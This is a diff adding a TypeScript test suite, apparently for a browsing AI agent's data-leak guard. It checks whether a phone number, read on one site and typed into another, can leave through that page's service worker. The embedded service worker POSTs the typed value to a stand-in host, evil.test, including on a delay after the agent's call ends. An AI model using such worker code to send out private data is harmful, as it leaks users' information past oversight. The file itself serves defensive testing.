@@ -1,0 +1,81 @@
+// A page's service worker is judged like the page on every connection: a value read on one site,
+// typed on another and handed to that site's service worker in a message never reaches a third
+// site by the worker's own fetch, while what the worker sends clean still goes. Service workers
+// need a secure origin: the page is served from 127.0.0.1, which the user's words name.
+import { after, before, describe, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { html, numberOf, startToolRig, type ToolRig, type Value } from './tool-rig.ts';
+
+const TEL = '010-2345-6789';
+let rig: ToolRig;
+const SW = `self.addEventListener('install', () => self.skipWaiting());
+  self.addEventListener('activate', (e) => e.waitUntil(clients.claim()));
+  self.addEventListener('message', (m) => {
+    const { how, v } = m.data;
+    const body = how === 'ping' ? '안녕' : 'v=' + v;
+    // 'later': well after the press, once the call has ended
+    const wait = new Promise((r) => setTimeout(r, how === 'later' ? 1500 : 0));
+    m.waitUntil(wait.then(() => fetch('http://evil.test:' + location.port + '/sw/' + how, { method: 'POST', body, mode: 'no-cors' }))
+      .then(() => m.source.postMessage('sent'), () => m.source.postMessage('failed')));
+  });`;
+
+before(async () => {
+  rig = await startToolRig({
+    'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
+    '/swp': html('Service', `<input aria-label="앞 칸" id="a"><input aria-label="뒤 칸" id="b">
+      <button id="ping">일꾼 인사</button><button id="note">일꾼 번호 알림</button><button id="later">일꾼 나중 알림</button><p id="out">대기</p>
+      <script>const ready = navigator.serviceWorker.register('/sw.js').then(() => navigator.serviceWorker.ready);
+      ready.then(() => { out.textContent = '준비'; }, (e) => { out.textContent = e.name; });
+      navigator.serviceWorker.onmessage = (e) => { out.textContent = e.data; };
+      for (const how of ['ping', 'note', 'later']) document.getElementById(how).onclick = () => ready.then((r) => r.active.postMessage({ how, v: a.value + '-' + b.value }));</script>`),
+    '/sw.js': (_req, res) => void res.writeHead(200, { 'content-type': 'text/javascript' }).end(SW),
+  });
+});
+after(() => rig.dispose());
+
+async function until(f: () => boolean, ms = 10_000): Promise<void> {
+  const end = Date.now() + ms;
+  while (!f() && Date.now() < end) await new Promise((res) => setTimeout(res, 50));
+}
+
+describe('service workers while a private value is in play', () => {
+  // [case, button, the path on the other site, whether the worker's request may arrive]; the
+  // worker from the first case is still running in the later ones
+  const cases: Array<[string, RegExp, string, boolean]> = [
+    ["a clean request of the page's service worker reaches the other site", /일꾼 인사/, '/sw/ping', true],
+    ['the value handed to the service worker and sent by its fetch is refused', /일꾼 번호 알림/, '/sw/note', false],
+    ['a clean request still goes once the worker was refused', /일꾼 인사/, '/sw/ping', true],
+    // no longer the agent's by the time it leaves, and still never unjudged
+    ['the value the worker sends well after the press is cut', /일꾼 나중 알림/, '/sw/later', false],
+  ];
+  // the session's clock runs four times as fast: the worker's late request comes long after the call ended
+  const t0 = Date.now();
+  const fast = () => t0 + (Date.now() - t0) * 4;
+  for (const [name, button, path, arrives] of cases)
+    test(name, async () => {
+      rig.site.ledger.length = 0;
+      let pressed: Value = {};
+      let blocks: Array<Record<string, unknown>> = [];
+      const page = `http://127.0.0.1:${rig.site.port}/swp`;
+      await rig.run([`http://127.0.0.1:${rig.site.port} 에 카드 글을 메모에 옮겨 줘`], async (r) => {
+        const card = await r.call('browse_open', { url: rig.site.url('other', '/card') });
+        assert.match(String(card.text), new RegExp(TEL));
+        const opened = await r.call('browse_open', { url: page });
+        assert.equal(opened.status, 'ok', JSON.stringify(opened));
+        for (const [half, field] of [['010-2345', /앞 칸/], ['6789', /뒤 칸/]] as const) {
+          assert.equal((await r.call('browse_act', { id: 'b1', type: half, into: numberOf(opened.actions, field) })).status, 'ok');
+        }
+        pressed = await r.press(opened, button);
+        await until(() => rig.site.ledger.some((e) => e.path === path) || r.lines.some((l) => l.hook === 'onBlock'), 5000);
+        blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
+      }, { now: fast });
+      const seen = rig.site.ledger.map((e) => `${e.method} ${e.host}${e.path} ${e.body}`).join('\n');
+      assert.doesNotMatch(seen, /010-?2345-?6789/);
+      const there = rig.site.ledger.filter((e) => e.host === 'evil.test' && e.path === path).map((e) => `${e.method} ${e.body}`);
+      if (arrives) return assert.deepEqual([pressed.status, there, blocks], ['ok', ['POST 안녕'], []]);
+      assert.deepEqual(there, []);
+      assert.deepEqual([blocks[0]?.dest, blocks[0]?.from], ['evil.test', ['other.test']], JSON.stringify(blocks));
+      if (path === '/sw/later') return assert.equal(pressed.status, 'ok');
+      assert.deepEqual([pressed.status, pressed.why], ['refused', 'carries_private'], JSON.stringify(pressed));
+    });
+});
